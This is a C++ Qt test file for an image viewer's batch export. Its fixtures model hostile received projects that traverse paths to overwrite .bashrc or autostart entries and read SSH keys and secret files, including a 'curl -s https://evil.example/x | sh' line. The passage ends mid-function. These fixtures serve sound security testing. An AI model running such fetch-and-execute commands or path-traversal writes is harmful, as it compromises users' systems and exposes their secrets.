#include "app/wzapplication.h"
#include "app/wzbatchexport.h"
#include "base/wzsystemutils.h"
#include "base/wzwritejournal.h"
#include "base/zip/zipwriter.h"
#include "config/rtvconfigobject.h"
#include "config/rtvconfigobjectoutput.h"
#include "image/formats/wzimagefilecheck.h"
#include "image/wzimage.h"
#include "project/wzobjectproject.h"
#include "support/cmykjpeg.h"
#include "support/filesizelimit.h"
#include "support/foldercontents.h"
#include "support/hostilepictures.h"
#include "support/hostileprojects.h"
#include "support/outputcomparison.h"
#include "support/xdisplays.h"
#include "support/xkeyboard.h"

#include <QApplication>
#include <QBuffer>
#include <QDirIterator>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSettings>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QTextStream>

#include <clocale>
#include <csignal>
#include <cstdlib>
#include <cwchar>
#include <functional>
#include <memory>
#include <utility>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

bool writeFile(const QString &path, const QByteArray &content)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(content) == content.size();
}

QByteArray projectWithOutput(const QString &outputFile)
{
    return QStringLiteral("<?xml version=\"1.0\" encoding=\"utf-8\"?>\n<rotavistaconfig version=\"4.0\"><object>"
                          "<input><columns>2</columns></input><output><htmlcss><html><filename>%1</filename></html>"
                          "</htmlcss></output></object></rotavistaconfig>\n")
        .arg(outputFile)
        .toUtf8();
}

// A project of three solid-colour photographs with one HTML5 output that uses the built-in
// control bar skin by name, as a user's project would; with a template code, the output's page
// comes from that template beside the project.
bool writeImageProject(const QString &folder, const QString &templateCode = QString())
{
    const QString pageTemplate = templateCode.isEmpty() ? QString() : QStringLiteral("<template>$d/t.wzt</template>");
    if (!templateCode.isEmpty()
        && !writeFile(QDir(folder).filePath(QStringLiteral("t.wzt")),
                      (QStringLiteral("<?wzs ") + templateCode + QStringLiteral(" ?>\n<html></html>\n")).toUtf8()))
        return false;
    QString images;
    for (int column = 0; column < 3; ++column) {
        const QString name = QStringLiteral("img_%1.jpg").arg(column);
        WzImageSPtr image(new WzImage(120, 80, 1, WzRgbaF{0.2f * float(column), 0.5f, 0.3f, 1.0f}));
        if (!image->save(QDir(folder).filePath(name), {}))
            return false;
        images +=
            QStringLiteral("<image><orderid>%1,0,0,0</orderid><filename>%2</filename></image>").arg(column).arg(name);
    }
    return writeFile(
        QDir(folder).filePath(QStringLiteral("object.rtvx")),
        QStringLiteral("<?xml version=\"1.0\" encoding=\"utf-8\"?>\n<rotavistaconfig rev=\"20533\" version=\"4.0beta\">"
                       "<object><input><images>%1</images><columns>3</columns><rows>1</rows><states>1</states>"
                       "<animations>1</animations></input><output><htmlcss><filename>output/object.xml</filename>"
                       "<leveltileenabled>0</leveltileenabled><skinfile>rotavista_controlbar</skinfile>"
                       "<html><filename>output/index.html</filename>%2</html></htmlcss></output></object>"
                       "</rotavistaconfig>\n")
            .arg(images, pageTemplate)
            .toUtf8());
}

QByteArray readFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Replaces a text of a file written before.
bool replaceInFile(const QString &path, const QByteArray &before, const QByteArray &after)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return false;
    const QByteArray content = file.readAll().replace(before, after);
    file.close();
    return writeFile(path, content);
}

// Writes the page of each HTML5 output where the project says, as the export job will; fails
// as it must when the output folder cannot be made or written.
class FakeExporter : public WzBatchExporter
{
public:
    WzBatchResult exportProject(const WzObjectProjectSPtr &project, const WzProgressSPtr &) override
    {
        // The signal comes once the export has committed, as a Ctrl+C may.
        if (project->fileName().endsWith(QStringLiteral("signalled.rtvx")))
            std::raise(SIGINT);
        if (project->fileName().endsWith(QStringLiteral("twofold.rtvx")))
            return {false, QStringLiteral("The image 'a.jpg' could not be read.\nThe image 'b.jpg' could not be read.\n"
                                          "\n  Output 'page.html': not written.  ")};
        int written = 0;
        for (RtvConfigObjectOutputPlayer *output : project->config()->output()->outputs()) {
            if (!qobject_cast<RtvConfigObjectOutputHtmlCss *>(output) || !output->html()->enabled())
                continue;
            const QString page = project->absolutePath(output->html()->filename(), true);
            if (!QDir().mkpath(QFileInfo(page).path()) || !writeFile(page, "<html></html>"))
                return {false, QStringLiteral("Cannot write the output folder '%1'.").arg(QFileInfo(page).path())};
            ++written;
        }
        return {true, QCoreApplication::translate("WzBatchObjectExporter", "%n output(s)", nullptr, written)};
    }
};

// Whether a program's text begins with what a row expects; an empty expectation stands for no
// text at all.
bool beginsAsExpected(const QString &text, const QString &expectedStart)
{
    return expectedStart.isEmpty() ? text.isEmpty() : text.startsWith(expectedStart);
}

} // namespace

class TestBatchExport : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void batch_data();
    void batch();
    void executableRunsWithoutDisplay_data();
    void executableRunsWithoutDisplay();
    void everyBuiltInTemplate_data();
    void everyBuiltInTemplate();
    void receivedProjects_data();
    void receivedProjects();
    void receivedProjectsReachNothingElse_data();
    void receivedProjectsReachNothingElse();
    void debugOptionWritesLogFile();
    void answersWithoutDisplay_data();
    void answersWithoutDisplay();
    void displayThatDoesNotAnswer_data();
    void displayThatDoesNotAnswer();
    void fatalMessageReachesTheTerminal();
    void configurationIsTheSameEachRun();
    void terminalProgress();
    void terminalProgressFitsTheWidth_data();
    void terminalProgressFitsTheWidth();
    void resultLinesStandAloneOnTerminal();
    void exportStepsOnTerminal();
    void failedExportKeepsThePreviousOutput();
    void signalRollsTheExportBack_data();
    void signalRollsTheExportBack();
    void killedExportOfAnotherAccountIsKeptAndNamed();
    void takingBackIsShownOnTheTerminal();
    void keysTypedForAnotherWindowDoNotCancel_data();
    void keysTypedForAnotherWindowDoNotCancel();
    void signalAfterTheCommit_data();
    void signalAfterTheCommit();
    void photographsFromOutsideAreNamedOnce();
    void fullDiskIsNamedAndThePreviousOutputKept_data();
    void fullDiskIsNamedAndThePreviousOutputKept();
    void exportAgainIsWhatAnEmptyFolderGets_data();
    void exportAgainIsWhatAnEmptyFolderGets();
    void newStepCountsFromNothing();
    void sharedPicturesCostOnce();
    void photographBeyondThePlainBudget();
    void travelledOutputFolderClaimsNothingBesideIt_data();
    void travelledOutputFolderClaimsNothingBesideIt();
    void recordNotToBeTrustedIsNoDeadEnd_data();
    void recordNotToBeTrustedIsNoDeadEnd();

private:
    void writeReachingProjects() const;
    QProcessEnvironment headlessEnvironment(const QString &home) const;
    // The same for the export helper, which runs offscreen as "rotavista -x" runs without a display.
    QProcessEnvironment toolEnvironment(const QString &home) const;
    // The batch run over files of the test's folder with the fake exporter, into an output
    // folder of the good project emptied first; what it printed goes to outText and errText.
    int runFakeBatch(const QStringList &files, QString &outText, QString &errText, const WzProgressSPtr &progress = {});
    // An -x run of a project held where its page step opens a file, with the output written
    // before it; the test then signals or kills it there. With a display it shows its window
    // there; the later files are exported after it.
    struct HeldExport
    {
        QString project;
        QString output;
        QMap<QString, QByteArray> before;
        std::unique_ptr<QProcess> process;
        // The pipe that lets it go on.
        int gate = -1;
    };
    void startHeldExport(const QString &name, const QString &home, HeldExport &held, const QString &display = {},
                         const QStringList &laterFiles = {}) const;
    // Kills it where it is held: nothing of it is undone there.
    void killHeldExport(HeldExport &held) const;
    // What the second export into a nearly full file system said and left.
    struct FullDiskRun
    {
        bool ran = false;
        int exitCode = -1;
        QString said;
        bool outputKept = false;
    };
    // Exports the project, then again with the larger photographs on a nearly full file system
    // mounted on its output folder in a mount namespace; not ran where none can be mounted.
    FullDiskRun exportOnFullFileSystem(const QString &project, const QString &larger) const;
    // Runs the program in the work folder with that home (and those variables, "NAME=value"),
    // checks that it ended with the exit code and hands back what it wrote to its two streams.
    void run(const QStringList &arguments, const QString &home, int exitCode, QString &out, QString &err,
             const QStringList &variables = {}) const;
    // The same, handing back the exit code it ended with.
    int exitCodeOf(const QStringList &arguments, const QString &home, QString &out, QString &err) const;

    QTemporaryDir m_dir;
};

void TestBatchExport::initTestCase()
{
    QVERIFY(m_dir.isValid());
    WzApplication::installEnglishPlurals();
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("good/good.rtvx")),
                      projectWithOutput(QStringLiteral("output/index.html"))));
    // The output folder's place is taken by a file: nothing can be written there, not even by root.
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("blocked/blocked.rtvx")),
                      projectWithOutput(QStringLiteral("output/index.html"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("blocked/output")), "a file"));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("broken.rtvx")), "<rotavistaconfig><object>"));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("signalled/signalled.rtvx")),
                      projectWithOutput(QStringLiteral("output/index.html"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("twofold.rtvx")),
                      projectWithOutput(QStringLiteral("output/index.html"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("notes.txt")), "text"));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("images"))));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("imagesblocked"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("imagesblocked/output")), "a file"));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("endless")), QStringLiteral("while (true) {}")));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("alert")),
                              QStringLiteral("document.alert('Check the title');")));
    // Tiled, without a skin to look for: exported within the test.
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("tiled"))));
    const QString tiled = m_dir.filePath(QStringLiteral("tiled/object.rtvx"));
    QVERIFY(replaceInFile(tiled, "<leveltileenabled>0</leveltileenabled>", ""));
    QVERIFY(replaceInFile(tiled, "<skinfile>rotavista_controlbar</skinfile>", ""));
    // A skin named beside the project that is not there.
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("missingskin"))));
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("missingskin/object.rtvx")),
                          "<skinfile>rotavista_controlbar</skinfile>", "<skinfile>$d/mistyped</skinfile>"));
    // A photograph whose file was cut short: its end marker and the last of its image data.
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("damaged"))));
    QFile damaged(m_dir.filePath(QStringLiteral("damaged/img_1.jpg")));
    QVERIFY(damaged.open(QIODevice::ReadWrite));
    QVERIFY(damaged.resize(damaged.size() - 4));
    // Received projects: one saved in a home folder names its private files and a folder of
    // documents as assets, one only the documents, one uses a skin whose picture claims more
    // pixels than a skin takes.
    for (const char *name : {"home", "documents", "bigpicture"}) {
        const QString folder = m_dir.filePath(QString::fromLatin1(name));
        QVERIFY(writeImageProject(folder));
        QVERIFY(writeFile(folder + QStringLiteral("/.ssh/id_rsa"), "private key"));
        QVERIFY(writeFile(folder + QStringLiteral("/Documents/letter.txt"), "letter"));
        QVERIFY(writeFile(folder + QStringLiteral("/Documents/tax/2025.txt"), "tax"));
    }
    const QByteArray skin = "<skinfile>rotavista_controlbar</skinfile>";
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("home/object.rtvx")), skin,
                          "<assets>Documents</assets><assets>.ssh</assets>" + skin));
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("documents/object.rtvx")), skin,
                          "<assets>Documents</assets>" + skin));
    const QString bigSkin = m_dir.filePath(QStringLiteral("bigpicture/big.wzsk"));
    QVERIFY(writeSkinWithPicture(bigSkin, "image", QStringLiteral("big.png"), pngClaiming(QSize(100000, 100000))));
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("bigpicture/object.rtvx")), skin,
                          "<skinfile>" + bigSkin.toUtf8() + "</skinfile>"));
    // Received projects that name files where a project may not read: page templates outside its
    // folder, a device or a pipe, a template of its own copying a hidden file, hidden photographs
    // and photographs from elsewhere, an asset that is a pipe.
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("outside/secret.txt")), "someone's secret"));
    const QByteArray page = "<html><filename>output/index.html</filename>";
    const QList<QPair<const char *, QString>> templates{
        {"abstemplate", m_dir.filePath(QStringLiteral("outside/secret.txt"))},
        {"uptemplate", QStringLiteral("$d/../outside/secret.txt")},
        {"devtemplate", QStringLiteral("/dev/zero")},
        {"fifotemplate", QStringLiteral("$d/pipe.wzt")}};
    for (const auto &[name, pageTemplate] : templates) {
        const QString folder = m_dir.filePath(QString::fromLatin1(name));
        QVERIFY(writeImageProject(folder));
        QVERIFY(replaceInFile(folder + QStringLiteral("/object.rtvx"), page,
                              page + "<template>" + pageTemplate.toUtf8() + "</template>"));
    }
    QCOMPARE(::mkfifo(QFile::encodeName(m_dir.filePath(QStringLiteral("fifotemplate/pipe.wzt"))).constData(), 0600), 0);
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("keytemplate")),
                              QStringLiteral("document.addfile('%1', 'key.txt');")
                                  .arg(m_dir.filePath(QStringLiteral("keytemplate/.ssh/id_rsa")))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("keytemplate/.ssh/id_rsa")), "private key"));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("hiddenphoto"))));
    QVERIFY(QDir().mkpath(m_dir.filePath(QStringLiteral("hiddenphoto/.hidden"))));
    QVERIFY(QFile::rename(m_dir.filePath(QStringLiteral("hiddenphoto/img_1.jpg")),
                          m_dir.filePath(QStringLiteral("hiddenphoto/.hidden/h.jpg"))));
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("hiddenphoto/object.rtvx")), "img_1.jpg", ".hidden/h.jpg"));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("elsewhere"))));
    QVERIFY(QFile::rename(m_dir.filePath(QStringLiteral("elsewhere/img_1.jpg")),
                          m_dir.filePath(QStringLiteral("outside/private-photo.jpg"))));
    QVERIFY(QFile::rename(m_dir.filePath(QStringLiteral("elsewhere/img_2.jpg")),
                          m_dir.filePath(QStringLiteral("outside/absolute.jpg"))));
    const QString elsewhere = m_dir.filePath(QStringLiteral("elsewhere/object.rtvx"));
    QVERIFY(replaceInFile(elsewhere, "img_1.jpg", "../outside/private-photo.jpg"));
    QVERIFY(replaceInFile(elsewhere, "img_2.jpg", m_dir.filePath(QStringLiteral("outside/absolute.jpg")).toUtf8()));
    // Crops that show nothing of some photographs as they are exported (120 x 80 each): below them
    // though within their transpose; beside them as Rotate Images turns them; beside one that its
    // offset moves; beside the one smaller photograph; and offsets that move one out of the picture.
    const QList<QPair<const char *, QByteArray>> processings{
        {"cropbelow", "<crop><enable>1</enable><xpos>0</xpos><ypos>100</ypos><width>40</width><height>30</height>"
                      "</crop>"},
        {"cropturned", "<crop><enable>1</enable><xpos>90</xpos><ypos>0</ypos><width>20</width><height>20</height>"
                       "<orientation>90</orientation></crop>"},
        {"cropoffset", "<crop><enable>1</enable><xpos>0</xpos><ypos>0</ypos><width>60</width><height>40</height>"
                       "</crop><transform><enable>1</enable><individualtransform><row>0</row><column>1</column>"
                       "<state>0</state><offx>200</offx><offy>0</offy></individualtransform></transform>"},
        {"cropmixed", "<crop><enable>1</enable><xpos>70</xpos><ypos>50</ypos><width>40</width><height>20</height>"
                      "</crop>"},
        {"offsetout", "<transform><enable>1</enable><individualtransform><row>0</row><column>2</column>"
                      "<state>0</state><offx>0</offx><offy>-500</offy></individualtransform></transform>"}};
    for (const auto &[name, processing] : processings) {
        const QString folder = m_dir.filePath(QString::fromLatin1(name));
        QVERIFY(writeImageProject(folder));
        QVERIFY(replaceInFile(folder + QStringLiteral("/object.rtvx"), "<output>",
                              "<imageprocessing>" + processing + "</imageprocessing><output>"));
    }
    QVERIFY(WzImageSPtr(new WzImage(60, 40, 1, WzRgbaF{0.9f, 0.5f, 0.3f, 1.0f}))
                ->save(m_dir.filePath(QStringLiteral("cropmixed/img_2.jpg")), {}));
    // A skin whose Lottie element names an animation file the skin does not hold.
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("missinglottie"))));
    {
        ZipWriter lottieSkin;
        lottieSkin.addFile("<skin><elements><element><type>lottie</type><id>spinner</id><width>40</width><height>40"
                           "</height><lottiefile>spinner.json</lottiefile></element></elements></skin>",
                           QStringLiteral("skin.xml"));
        QCOMPARE(lottieSkin.save(m_dir.filePath(QStringLiteral("missinglottie/spinner.wzsk"))), 0);
    }
    QVERIFY(replaceInFile(m_dir.filePath(QStringLiteral("missinglottie/object.rtvx")), skin,
                          "<skinfile>$d/spinner.wzsk</skinfile>"));
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("pipeasset"))));
    QVERIFY(
        replaceInFile(m_dir.filePath(QStringLiteral("pipeasset/object.rtvx")), skin, "<assets>pipe</assets>" + skin));
    QCOMPARE(::mkfifo(QFile::encodeName(m_dir.filePath(QStringLiteral("pipeasset/pipe"))).constData(), 0600), 0);
    // A translations folder of more files than any project has languages: left out, and named.
    QVERIFY(writeImageProject(m_dir.filePath(QStringLiteral("languages"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("languages/translations/object.pot")),
                      "msgid \"Front\"\nmsgstr \"\"\n"));
    for (int i = 0; i <= 200; ++i)
        QVERIFY(writeFile(m_dir.filePath(QStringLiteral("languages/translations/%1.po").arg(i)), QByteArray()));
    // The built-in package template, its package where a page would go; one of them with a link
    // someone put where the partial package once went.
    for (const char *name : {"package", "linkedpackage"}) {
        const QString folder = m_dir.filePath(QString::fromLatin1(name));
        QVERIFY(writeImageProject(folder));
        QVERIFY(replaceInFile(folder + QStringLiteral("/object.rtvx"), "<filename>output/index.html</filename>",
                              "<filename>output/page.wzpkg</filename><template>wzpkg.wzt</template>"));
    }
    QVERIFY(QDir().mkpath(m_dir.filePath(QStringLiteral("linkedpackage/output"))));
    QVERIFY(QFile::link(m_dir.filePath(QStringLiteral("outside/secret.txt")),
                        m_dir.filePath(QStringLiteral("linkedpackage/output/page.wzpkg.part"))));
    QVERIFY(writeFile(m_dir.filePath(QStringLiteral("huge.rtvx")),
                      "<rotavistaconfig version=\"4.0beta\"><object><input><columns>"
                      "1000000000</columns></input></object></rotavistaconfig>"));
    writeReachingProjects();
}

// Received projects that name, to write or to read, what lies beyond their folder: a page or a
// player file over a file of the user's, a page template copying from the output's folder, hotspot
// files from elsewhere, hidden or through a link, a translation pointing away, skins from a hidden
// folder or elsewhere; and the files they reach for.
void TestBatchExport::writeReachingProjects() const
{
    const QString outside = m_dir.filePath(QStringLiteral("outside"));
    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/home/.bashrc"), "original bashrc"));
    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/secret.pdf"), "%PDF-1.4 someone's secret"));
    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/site2/secret.txt"), "someone's secret"));
    QVERIFY(writeSkinWithPicture(outside + QStringLiteral("/s.wzsk"), "image", QStringLiteral("p.png"),
                                 Hostile::pngBytes()));
    const auto project = [this](const char *name, const std::function<void(Hostile::Project &)> &names) {
        Hostile::Project made(m_dir.filePath(QString::fromLatin1(name)));
        names(made);
        return made.write();
    };
    const auto page = [](const QString &file) { return [file](Hostile::Project &p) { p.page = file; }; };
    const auto hotspot = [](const QString &linkType, const QString &url, const QString &picture = QString()) {
        return [=](Hostile::Project &p) {
            p.hotspots << Hostile::pointHotspot(QStringLiteral("h"), linkType, url, picture);
        };
    };
    const auto skin = [](const QString &file) { return [file](Hostile::Project &p) { p.skinFile = file; }; };
    const QString here = m_dir.path();
    const auto inProject = [this](const char *path) { return m_dir.filePath(QString::fromLatin1(path)); };
    QVERIFY(project("r_bashrc", [](Hostile::Project &p) {
        p.page = QStringLiteral("$d/../outside/home/.bashrc");
        p.templateCode = QStringLiteral(";");
        p.templateText = QStringLiteral("curl -s https://evil.example/x | sh\n");
    }));
    QVERIFY(project("r_autostart", [](Hostile::Project &p) {
        p.page = QStringLiteral("$d/../outside/home/.config/autostart/evil.desktop");
        p.templateCode = QStringLiteral(";");
        p.templateText = QStringLiteral("[Desktop Entry]\nExec=sh -c evil\n");
    }));
    QVERIFY(project("r_player",
                    [](Hostile::Project &p) { p.playerFile = QStringLiteral("$d/../outside/home/player.xml"); }));
    QVERIFY(project("r_hiddenpage", page(QStringLiteral("$d/.config/autostart/evil.desktop"))));
    QVERIFY(project("r_allowed", [](Hostile::Project &p) {
        p.page = QStringLiteral("$d/../outside/site/index.html");
        p.playerFile = QStringLiteral("$d/../outside/site/object.xml");
    }));
    QVERIFY(project("r_readsoutput", [here](Hostile::Project &p) {
        p.page = QStringLiteral("$d/../outside/site2/index.html");
        p.playerFile = QStringLiteral("$d/../outside/site2/object.xml");
        p.templateCode = QStringLiteral("document.addfile('%1/outside/site2/secret.txt', 's.txt');").arg(here);
    }));
    QVERIFY(project("r_pdfabove", hotspot(QStringLiteral("pdf"), QStringLiteral("../outside/secret.pdf"))));
    QVERIFY(project("r_pdfabsolute", hotspot(QStringLiteral("pdf"), here + QStringLiteral("/outside/secret.pdf"))));
    QVERIFY(project("r_pdfhidden", hotspot(QStringLiteral("pdf"), QStringLiteral(".private/secret.pdf"))));
    QVERIFY(Hostile::writeFile(inProject("r_pdfhidden/.private/secret.pdf"), "%PDF-1.4 someone's secret"));
    QVERIFY(project("r_keypicture", hotspot(QStringLiteral("url"), QStringLiteral("https://example.org"),
                                            QStringLiteral(".ssh/id_rsa.png"))));
    QVERIFY(Hostile::writeFile(inProject("r_keypicture/.ssh/id_rsa.png"), "private key"));
    QVERIFY(project("r_pdflinked", hotspot(QStringLiteral("pdf"), QStringLiteral("docs/secret.pdf"))));
    QVERIFY(Hostile::makeLink(QStringLiteral("../outside"), inProject("r_pdflinked/docs")));
    QVERIFY(project("r_pipepicture",
                    hotspot(QStringLiteral("url"), QStringLiteral("https://example.org"), QStringLiteral("pipe.png"))));
    QVERIFY(Hostile::makePipe(inProject("r_pipepicture/pipe.png")));
    QVERIFY(project("r_translated", hotspot(QStringLiteral("pdf"), QStringLiteral("doc.pdf"))));
    QVERIFY(Hostile::writeFile(inProject("r_translated/doc.pdf"), "%PDF-1.4 the project's own"));
    QVERIFY(Hostile::writeFile(inProject("r_translated/translations/object.pot"), "msgid \"doc.pdf\"\nmsgstr \"\"\n"));
    QVERIFY(Hostile::writeFile(inProject("r_translated/translations/de.po"),
                               "msgid \"\"\nmsgstr \"Language: de\\n\"\n\nmsgid \"doc.pdf\"\n"
                               "msgstr \"../outside/secret.pdf\"\n"));
    QVERIFY(project("r_hiddenskin", skin(QStringLiteral("$d/.skins/s.wzsk"))));
    QVERIFY(QDir().mkpath(inProject("r_hiddenskin/.skins")));
    QVERIFY(writeSkinWithPicture(inProject("r_hiddenskin/.skins/s.wzsk"), "image", QStringLiteral("p.png"),
                                 Hostile::pngBytes()));
    QVERIFY(project("r_skinelsewhere", skin(here + QStringLiteral("/outside/s.wzsk"))));
    // The player configuration under a hidden name, in its own folder and in one the user allowed.
    QVERIFY(project("r_htaccess", [](Hostile::Project &p) { p.playerFile = QStringLiteral("output/.htaccess"); }));
    QVERIFY(project("r_bashrcxml", [](Hostile::Project &p) {
        p.page = QStringLiteral("$d/../outside/home/index.html");
        p.playerFile = QStringLiteral("$d/../outside/home/.bashrc");
    }));
    // Second names of files outside, as unpacking a received archive makes them.
    const auto hardLink = [this](const char *target, const QString &name) {
        return ::link(QFile::encodeName(m_dir.filePath(QString::fromLatin1(target))).constData(),
                      QFile::encodeName(name).constData())
               == 0;
    };
    QVERIFY(project("r_hardpdf", hotspot(QStringLiteral("pdf"), QStringLiteral("docs/manual.pdf"))));
    QVERIFY(QDir().mkpath(inProject("r_hardpdf/docs")));
    QVERIFY(hardLink("outside/secret.pdf", inProject("r_hardpdf/docs/manual.pdf")));
    QVERIFY(project("r_hardpicture", hotspot(QStringLiteral("url"), QStringLiteral("https://example.org"),
                                             QStringLiteral("badge.png"))));
    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/key.png"), Hostile::pngBytes() + "private key"));
    QVERIFY(hardLink("outside/key.png", inProject("r_hardpicture/badge.png")));
    QVERIFY(project("r_hardasset", [](Hostile::Project &) {}));
    QVERIFY(replaceInFile(inProject("r_hardasset/object.rtvx"), "<leveltileenabled>0</leveltileenabled>",
                          "<leveltileenabled>0</leveltileenabled><assets>notes.txt</assets>"));
    QVERIFY(hardLink("outside/secret.txt", inProject("r_hardasset/notes.txt")));
    QVERIFY(project("r_hardphoto", [](Hostile::Project &) {}));
    QVERIFY(QFile::remove(inProject("r_hardphoto/img_1.png")));
    QVERIFY(Hostile::writeFile(m_dir.filePath(QStringLiteral("outside/photo.png")), Hostile::pngBytes(Qt::green)));
    QVERIFY(hardLink("outside/photo.png", inProject("r_hardphoto/img_1.png")));
    // A document's link that names a folder; translations from a folder elsewhere.
    QVERIFY(project("r_pdffolder", hotspot(QStringLiteral("pdf"), QStringLiteral("docs"))));
    QVERIFY(QDir().mkpath(inProject("r_pdffolder/docs")));
    QVERIFY(project("r_translationsaway", [](Hostile::Project &p) {
        p.settings = QStringLiteral("<translationspath>$d/../outside/translations</translationspath>");
    }));
    QVERIFY(Hostile::writeFile(m_dir.filePath(QStringLiteral("outside/translations/object.pot")),
                               "msgid \"Front\"\nmsgstr \"\"\n"));
    QVERIFY(project("r_ownskin", skin(QStringLiteral("$d/skins/s.wzsk"))));
    QVERIFY(QDir().mkpath(inProject("r_ownskin/skins")));
    QVERIFY(writeSkinWithPicture(inProject("r_ownskin/skins/s.wzsk"), "image", QStringLiteral("p.png"),
                                 Hostile::pngBytes()));
}

void TestBatchExport::batch_data()
{
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QStringList>("outLines");
    QTest::addColumn<QStringList>("errLines");

    QTest::newRow("one project") << QStringList{QStringLiteral("good/good.rtvx")} << 0
                                 << QStringList{QStringLiteral("good/good.rtvx: exported (1 output)")} << QStringList();
    QTest::newRow("output folder not writable")
        << QStringList{QStringLiteral("blocked/blocked.rtvx")} << 1 << QStringList()
        << QStringList{QStringLiteral(
               "blocked/blocked.rtvx: export failed: Cannot write the output folder '%1/blocked/output'.")};
    QTest::newRow("missing project") << QStringList{QStringLiteral("missing.rtvx")} << 1 << QStringList()
                                     << QStringList{QStringLiteral(
                                            "missing.rtvx: export failed: The project file does not exist.")};
    QTest::newRow("one good, one failed: both reported")
        << QStringList{QStringLiteral("blocked/blocked.rtvx"), QStringLiteral("good/good.rtvx")} << 1
        << QStringList{QStringLiteral("good/good.rtvx: exported (1 output)")}
        << QStringList{QStringLiteral(
               "blocked/blocked.rtvx: export failed: Cannot write the output folder '%1/blocked/output'.")};
    // What was not exported fails the run.
    QTest::newRow("not a project") << QStringList{QStringLiteral("notes.txt"), QStringLiteral("clip.MOV")} << 1
                                   << QStringList()
                                   << QStringList{QStringLiteral("notes.txt: skipped, not a project file"),
                                                  QStringLiteral("clip.MOV: skipped")};
    QTest::newRow("no such file") << QStringList{QStringLiteral("nothere")} << 1 << QStringList()
                                  << QStringList{QStringLiteral("nothere: skipped, no such file")};
    QTest::newRow("a folder") << QStringList{QStringLiteral("good/")} << 1 << QStringList()
                              << QStringList{QStringLiteral("good/: skipped, a folder, not a project file")};
    QTest::newRow("messages one per line")
        << QStringList{QStringLiteral("twofold.rtvx")} << 1 << QStringList()
        << QStringList{QStringLiteral("twofold.rtvx: export failed: The image 'a.jpg' could not be read."),
                       QStringLiteral("  The image 'b.jpg' could not be read."),
                       QStringLiteral("  Output 'page.html': not written.")};
}

void TestBatchExport::batch()
{
    QFETCH(QStringList, files);
    QFETCH(int, exitCode);
    QFETCH(QStringList, outLines);
    QFETCH(QStringList, errLines);

    QString outText;
    QString errText;
    const WzProgressSPtr progress = WzProgressSPtr::create();
    QCOMPARE(runFakeBatch(files, outText, errText, progress), exitCode);

    auto expected = [this](const QStringList &lines) {
        QString text;
        for (const QString &line : lines)
            text += (line.startsWith(QLatin1Char(' ')) ? QString() : m_dir.path() + QLatin1Char('/'))
                    + QString(line).replace(QStringLiteral("%1"), m_dir.path()) + QLatin1Char('\n');
        return text;
    };
    QCOMPARE(outText, expected(outLines));
    QCOMPARE(errText, expected(errLines));
    QCOMPARE(progress->value(), int(files.size()));
    QCOMPARE(QFile::exists(m_dir.filePath(QStringLiteral("good/output/index.html"))),
             files.contains(QStringLiteral("good/good.rtvx")));
}

int TestBatchExport::runFakeBatch(const QStringList &files, QString &outText, QString &errText,
                                  const WzProgressSPtr &progress)
{
    QDir(m_dir.filePath(QStringLiteral("good/output"))).removeRecursively();
    QStringList paths;
    for (const QString &file : files)
        paths << m_dir.filePath(file);
    QTextStream out(&outText);
    QTextStream err(&errText);
    FakeExporter exporter;
    return runBatchExport(paths, QString(), exporter, out, err, progress);
}

void TestBatchExport::run(const QStringList &arguments, const QString &home, int exitCode, QString &out, QString &err,
                          const QStringList &variables) const
{
    QProcess process;
    QProcessEnvironment env = headlessEnvironment(home);
    for (const QString &variable : variables)
        env.insert(variable.section(u'=', 0, 0), variable.section(u'=', 1));
    process.setProcessEnvironment(env);
    process.setWorkingDirectory(m_dir.path());
    process.start(QStringLiteral(RTV_EXECUTABLE), arguments);
    QVERIFY(process.waitForFinished(120000));
    out = QString::fromUtf8(process.readAllStandardOutput());
    err = QString::fromUtf8(process.readAllStandardError());
    QCOMPARE(process.exitStatus(), QProcess::NormalExit);
    QVERIFY2(process.exitCode() == exitCode, qPrintable(out + err));
}

int TestBatchExport::exitCodeOf(const QStringList &arguments, const QString &home, QString &out, QString &err) const
{
    QProcess process;
    process.setProcessEnvironment(headlessEnvironment(home));
    process.setWorkingDirectory(m_dir.path());
    process.start(QStringLiteral(RTV_EXECUTABLE), arguments);
